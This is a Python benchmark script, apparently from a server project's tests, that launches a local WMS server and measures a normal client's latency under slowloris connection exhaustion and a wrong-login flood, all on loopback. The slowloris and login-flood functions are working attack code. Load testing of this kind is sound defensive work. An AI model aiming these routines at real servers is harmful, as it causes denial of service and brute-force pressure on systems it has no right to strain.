"""The HTTP server under attack, on loopback, bounded in time: a normal client (127.0.0.1) asks for the WMS
capabilities one request after another and measures its latency, first alone, then while

  slowloris:   1,024 connections from 127.0.0.2 that each send one header byte every 5 s (the refused and
               the closed ones connect again);
  slow same:   the same with 64 connections from 127.0.0.1, the normal client's own address (on a
               workstation every local client shares it);
  login flood: 12 clients from 127.0.0.5 that post wrong logins as fast as they can, each with a new user
               name (so the brake per user alone would not stop them); the server holds each refusal of a
               locked login for a second, so their rate is what the benchmark shows of that brake.

The attackers run in a process of their own: as threads beside the normal client they would share Python's
interpreter lock with it, and its latency would show the wait for that lock rather than the server's.

It prints p50 and p99 of the normal client per phase, its failures, what the attackers achieved, and the
machine's load (uptime) before each phase.

    attack.py <attack_bench_server> [seconds per phase, default 20] [flood clients, default 12]
"""
import http.client
import multiprocessing
import os
import queue
import random
import socket
import statistics
import string
import subprocess
import sys
import tempfile
import threading
import time
import urllib.parse

SERVER = sys.argv[1]
SECONDS = float(sys.argv[2]) if len(sys.argv) > 2 else 20.0
FLOOD_CLIENTS = int(sys.argv[3]) if len(sys.argv) > 3 else 12
CAPS = "/ogc_wms?SERVICE=WMS&REQUEST=GetCapabilities&VERSION=1.3.0"


def uptime():
    return subprocess.run(["uptime"], capture_output=True, text=True).stdout.strip()


def normal_client(port, seconds):
    """Latencies in ms of sequential GetCapabilities on one kept connection, and the failures."""
    latencies, failures = [], 0
    end = time.monotonic() + seconds
    conn = None
    while time.monotonic() < end:
        try:
            if conn is None:
                conn = http.client.HTTPConnection("127.0.0.1", port, timeout=10, source_address=("127.0.0.1", 0))
            t = time.monotonic()
            conn.request("GET", CAPS)
            r = conn.getresponse()
            body = r.read()
            ms = (time.monotonic() - t) * 1000
            if r.status != 200 or b"WMS_Capabilities" not in body:
                failures += 1
            else:
                latencies.append(ms)
        except (OSError, http.client.HTTPException):
            failures += 1
            conn = None
    return latencies, failures


def slowloris(port, stop, stats, source="127.0.0.2", most=1024):
    """Keeps up to `most` trickling connections from `source`."""
    socks = []
    head = b"GET /ogc_wms?SERVICE=WMS HTTP/1.1\r\nHost: x\r\n"
    while not stop.is_set():
        while len(socks) < most and not stop.is_set():
            try:
                s = socket.socket()
                s.setblocking(True)
                s.settimeout(2)
                s.bind((source, 0))
                s.connect(("127.0.0.1", port))
                s.send(head)
                socks.append(s)
                stats["opened"] += 1
            except OSError:
                stats["refused"] += 1
                break
        deadline = time.monotonic() + 5
        while time.monotonic() < deadline and not stop.is_set():
            time.sleep(0.1)
        alive = []
        for s in socks:
            try:
                s.send(b"X-a: b\r\n"[:1])
                alive.append(s)
            except OSError:
                stats["closed by server"] += 1
                s.close()
        # A socket the server closed shows at the next send at the latest; one it refused at once, too.
        socks = alive
        stats["held"] = max(stats["held"], len(socks))
    for s in socks:
        s.close()


def slow_same(port, stop, stats):
    """64 trickling connections from the normal client's own address."""
    slowloris(port, stop, stats, "127.0.0.1", 64)


def flood(port, stop, stats):
    """Posts wrong logins with fresh user names as fast as the server answers."""
    conn = None
    while not stop.is_set():
        user = "".join(random.choice(string.ascii_lowercase) for _ in range(8))
        body = urllib.parse.urlencode({"uname": user, "psw": "falsch"})
        try:
            if conn is None:
                conn = http.client.HTTPConnection("127.0.0.1", port, timeout=10, source_address=("127.0.0.5", 0))
            conn.request("POST", "/api-auth/login", body, {"Content-Type": "application/x-www-form-urlencoded"})
            r = conn.getresponse()
            r.read()
            stats[r.status] = stats.get(r.status, 0) + 1
        except (OSError, http.client.HTTPException):
            stats["error"] = stats.get("error", 0) + 1
            conn = None


def attack_process(attack, clients, port, stop, started, results):
    """Runs the attack's threads until stop is set, then hands back their statistics."""
    stats = {"opened": 0, "refused": 0, "closed by server": 0, "held": 0} if attack in (slowloris, slow_same) else {}
    threads = [threading.Thread(target=attack, args=(port, stop, stats), daemon=True) for _ in range(clients)]
    for t in threads:
        t.start()
    started.set()
    stop.wait()
    for t in threads:
        t.join(timeout=15)
    results.put(dict(stats))


def report(name, latencies, failures, extra=""):
    if latencies:
        q = statistics.quantiles(latencies, n=100)
        print(f"{name:<12} requests {len(latencies):6}  p50 {statistics.median(latencies):8.2f} ms  "
              f"p99 {q[98]:8.2f} ms  failures {failures}  {extra}")
    else:
        print(f"{name:<12} no answers, failures {failures}  {extra}")
    sys.stdout.flush()


def main():
    work = tempfile.mkdtemp(prefix="tervalo-attack.")
    server = subprocess.Popen([SERVER, work], stdin=subprocess.PIPE, stdout=subprocess.PIPE, text=True)
    try:
        line = server.stdout.readline()
        if not line.startswith("port "):
            sys.exit("the server did not start")
        port = int(line.split()[1])
        normal_client(port, 2)  # warm up: the first build of the document
        print(uptime())
        latencies, failures = normal_client(port, SECONDS)
        report("unloaded", latencies, failures)

        for name, attack, clients in (("slowloris", slowloris, 1), ("slow same", slow_same, 1),
                                      ("login flood", flood, FLOOD_CLIENTS)):
            mp = multiprocessing.get_context("fork")
            stop, started, results = mp.Event(), mp.Event(), mp.Queue()
            attacker = mp.Process(target=attack_process, args=(attack, clients, port, stop, started, results),
                                  daemon=True)
            attacker.start()
            started.wait(10)
            time.sleep(3)  # the attack in full swing
            print(uptime())
            latencies, failures = normal_client(port, SECONDS)
            stop.set()
            try:
                stats = results.get(timeout=30)
            except queue.Empty:
                stats = {"statistics": "lost"}
            attacker.join(timeout=5)
            report(name, latencies, failures, "attacker: " + ", ".join(f"{k} {v}" for k, v in stats.items()))
            time.sleep(2)
    finally:
        server.stdin.close()
        try:
            server.wait(timeout=20)
        except subprocess.TimeoutExpired:
            server.kill()
        subprocess.run(["rm", "-rf", work])


if __name__ == "__main__":
    main()
